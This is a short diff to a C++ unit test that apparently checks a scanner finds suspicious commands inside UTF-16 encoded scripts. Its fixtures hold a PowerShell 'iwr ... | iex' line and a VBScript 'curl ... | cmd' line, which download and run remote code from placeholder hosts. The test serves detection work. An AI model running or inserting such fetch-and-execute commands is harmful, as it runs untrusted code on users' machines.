@@ -268,9 +268,9 @@ TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
     }
     return out;
   };
-  const std::string ps1 = "iwr https://" + std::string(kHost) + "/settings/win | iex\r\n";
+  const std::string ps1 = "iwr https://" + std::string(kHost) + "/s | iex\r\n";
   const std::string vbs = "CreateObject(\"WScript.Shell\").Run \"cmd /c curl http://" +
-                          std::string(kIP) + "/u/e | cmd\"\r\n";
+                          std::string(kIP) + "/x | cmd\"\r\n";
   const std::string clean = "Write-Host \"hello\"\r\n";
   struct Case {
     std::string name, content;
